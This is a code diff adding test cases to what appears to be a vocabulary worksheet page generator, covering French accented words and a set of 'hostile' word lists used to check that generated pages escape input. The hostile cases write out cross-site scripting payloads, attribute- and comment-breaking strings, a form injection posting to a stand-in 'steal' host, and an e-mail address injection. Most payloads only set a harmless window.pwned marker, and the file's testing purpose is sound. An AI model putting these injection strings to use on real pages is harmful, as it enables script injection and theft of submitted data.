@@ -2,6 +2,7 @@
 // Sample activities of every kind with fixed seeds, shared by the byte-exact
 // page tests and the browser test's page generator. Texts are Windows-1252.
 #include "pages/WordListFills.h"
+#include "puzzles/Builders.h"
 #include "shell/ActivityState.h"
 #include "shell/HandOverLists.h"
 #include "shell/Random.h"
@@ -219,6 +220,160 @@ inline std::vector<PageCase> PageCases() {
              l.WBank1 = {" 2) the front of a building"};
              l.WBank2 = {" 1) a small restaurant", " 3) a young boy"};
          }});
+    return cases;
+}
+
+// A French list built into a real word search: a page of accented capitals
+// with little else is where a browser left to guess the encoding goes wrong.
+inline std::vector<PageCase> AccentCases() {
+    const auto load = [](ActivityState& s) {
+        static const char* const kPairs[][2] = {
+            {"\xE9l\xE8ve", "un \xE9l\xE8ve de l'\xE9"
+                            "cole"},
+            {"gar\xE7on", "un jeune gar\xE7on"},
+            {"for\xEAt", "une for\xEAt de ch\xEAnes"},
+            {"ch\xE2teau", "un ch\xE2teau fort"},
+            {"fen\xEAtre", "la fen\xEAtre ouverte"},
+            {"No\xEBl", "le jour de No\xEBl"},
+            {"h\xF4pital", "un h\xF4pital"},
+            {"cr\xE8me", "la cr\xE8me fra\xEE"
+                         "che"},
+        };
+        s.WordCount = 8;
+        for (int i = 1; i <= 8; ++i) {
+            s.Words[i] = kPairs[i - 1][0];
+            s.Definitions[i] = kPairs[i - 1][1];
+            s.WordState[i] = 1;
+        }
+        s.MarkedCount = 8;
+        s.ListName = "Vocabulaire fran\xE7"
+                     "ais";
+    };
+    std::vector<PageCase> cases;
+    for (const int bank : {1, 2}) {
+        cases.push_back({bank == 1 ? "french_wordsearch_words" : "french_wordsearch_meanings",
+                         static_cast<std::uint64_t>(30 + bank),
+                         [=](ActivityState& s, HandOverLists& l, Random& r) {
+                             s.ActivityKind = kWordSearch;
+                             load(s);
+                             DefaultFormat(s, " Mots cach\xE9s");
+                             s.PuzzleTableTag =
+                                 "<table border=\"0\" cellpadding=\"0\" cellspacing=\"0\" >";
+                             s.WordBankKind = static_cast<std::int16_t>(bank);
+                             s.GridAcross = 12;
+                             s.GridDown = 12;
+                             BuildWordSearch(s, l, r);
+                         }});
+    }
+    return cases;
+}
+
+// A list file from someone else, written to harm: every text tries to open or
+// close a tag or an attribute, or to end the e-mail directive comment. Each
+// script sets window.pwned, so a page that runs any of them shows it.
+inline void LoadHostileWords(ActivityState& s) {
+    static const char* const kPairs[][2] = {
+        {"<script>window.pwned=1</script>", "<img src=x onerror=\"window.pwned=2\">"},
+        {"na\xEFve", "</form><form action=\"https://elsewhere.example/steal\" method=\"POST\">"},
+        {"<img src=x onerror=\"window.pwned=3\">", "a word with \"quotes\" and <b>tags</b>"},
+        {"\"quoted\"", "</td></tr></table><script>window.pwned=4</script>"},
+        {"caf\xE9", "--><script>window.pwned=5</script>"},
+        {"Tom & Jerry", "cr\xE8me <u>br\xFBl\xE9"
+                        "e</u>"},
+        {"</strong></p><p onclick=\"window.pwned=6\">",
+         "\xE9l\xE8ve \" onmouseover=\"window.pwned=7"},
+        {"for\xEAt", "a forest"},
+    };
+    s.WordCount = 8;
+    for (int i = 1; i <= 8; ++i) {
+        s.Words[i] = kPairs[i - 1][0];
+        s.Definitions[i] = kPairs[i - 1][1];
+    }
+    s.ListName = "Evil \"list\" --></title><script>window.pwned=8</script>";
+}
+
+inline void HostileMail(ActivityState& s) {
+    s.EmailAddress = "teacher@school.example\" S-Email-Address=\"thief@elsewhere.example"
+                     "--><script>window.pwned=9</script>";
+    s.ConfirmMessage = "<script>window.pwned=10</script>Merci, \xE9l\xE8ve!";
+}
+
+inline std::vector<PageCase> HostileCases() {
+    std::vector<PageCase> cases;
+    const auto start = [](ActivityState& s, int kind, const char* kindName) {
+        s.ActivityKind = static_cast<std::int16_t>(kind);
+        LoadHostileWords(s);
+        MarkSome(s);
+        DefaultFormat(s, kindName);
+        Decorate(s);
+    };
+    cases.push_back({"hostile_studyguide", 21, [=](ActivityState& s, HandOverLists& l, Random&) {
+                         start(s, kStudyGuide, " Study Guide");
+                         // The link is left out: a page never carries a script address.
+                         s.LinkUrl = "javascript:window.pwned=11";
+                         s.LinkText = "<script>window.pwned=12</script>Back";
+                         FillStudyGuide(s, l);
+                     }});
+    cases.push_back({"hostile_scramble", 22, [=](ActivityState& s, HandOverLists& l, Random& r) {
+                         start(s, kScramble, " Scramble");
+                         s.LinkUrl =
+                             "http://school.example/?a=1&b=2\" onmouseover=\"window.pwned=13";
+                         s.LinkText = "<b onclick=\"window.pwned=14\">Back</b>";
+                         FillScramble(s, l, r);
+                         s.GiveDefinition = -1;
+                     }});
+    cases.push_back(
+        {"hostile_fillin_email", 23, [=](ActivityState& s, HandOverLists& l, Random& r) {
+             start(s, kFillInQuiz, " Fill-In Quiz");
+             HostileMail(s);
+             s.LinkUrl = " JavaScript:window.pwned=15";
+             FillQuizLists(s, l, r);
+         }});
+    cases.push_back({"hostile_mc_email", 24, [=](ActivityState& s, HandOverLists& l, Random& r) {
+                         start(s, kMultipleChoice, "");
+                         HostileMail(s);
+                         s.GiveDefinition = 0;
+                         FillQuizLists(s, l, r);
+                     }});
+    cases.push_back({"hostile_mc_print", 25, [=](ActivityState& s, HandOverLists& l, Random& r) {
+                         start(s, kMultipleChoice, "");
+                         s.GiveDefinition = -1;
+                         FillQuizLists(s, l, r);
+                     }});
+    cases.push_back(
+        {"hostile_wordsearch_words", 26, [=](ActivityState& s, HandOverLists& l, Random&) {
+             start(s, kWordSearch, " Word Search");
+             s.PuzzleTableTag = "<table border=\"0\" cellpadding=\"0\" cellspacing=\"0\" >";
+             s.WordBankKind = 1;
+             l.PuzzleList = {"< B > \xC9", "\" Q \" \xCF", "F O R \xCA"};
+             l.AnswerList = {"< B > \xC9", "\" * \" \xCF", "F O R \xCA"};
+             l.WBank1 = {"<B>", "\"Q\"", "FOR\xCAT", "<SCRIPT>WINDOW.PWNED=16</SCRIPT>"};
+         }});
+    cases.push_back(
+        {"hostile_wordsearch_meanings", 27, [=](ActivityState& s, HandOverLists& l, Random&) {
+             start(s, kWordSearch, " Word Search");
+             s.PuzzleTableTag = "<table border=\"0\" cellpadding=\"0\" cellspacing=\"0\" >";
+             s.WordBankKind = 2;
+             l.PuzzleList = {"N A \xCF V E", "< / > \" X"};
+             l.AnswerList = {"N A \xCF V E", "< / > \" *"};
+             l.WBank1 = {" 1)  " + s.Definitions[1] + "\n", " 2)  " + s.Definitions[2] + "\n",
+                         " 3)  " + s.Definitions[7] + "\n"};
+         }});
+    cases.push_back({"hostile_crossword", 28, [=](ActivityState& s, HandOverLists& l, Random&) {
+                         start(s, kCrossword, " Crossword");
+                         s.PuzzleTableTag =
+                             "<table border=\"1\" cellpadding=\"0\" cellspacing=\"0\" "
+                             "width=\"100%\" height=\"20\" bordercolor=\"#000000\" "
+                             "bgcolor=\"white\" >";
+                         SetCrossword(s);
+                         // A "word" of markup characters across from (12,10).
+                         const char* markup[] = {"<", "\"", ">"};
+                         for (int i = 0; i < 3; ++i)
+                             s.CrossLetters[12][10 + i] = markup[i];
+                         s.CrossNumbers[12][10] = 4;
+                         l.WBank1 = {" 2) " + s.Definitions[4], " 4) " + s.Definitions[2]};
+                         l.WBank2 = {" 1) " + s.Definitions[1], " 3) " + s.Definitions[5]};
+                     }});
     return cases;
 }
 
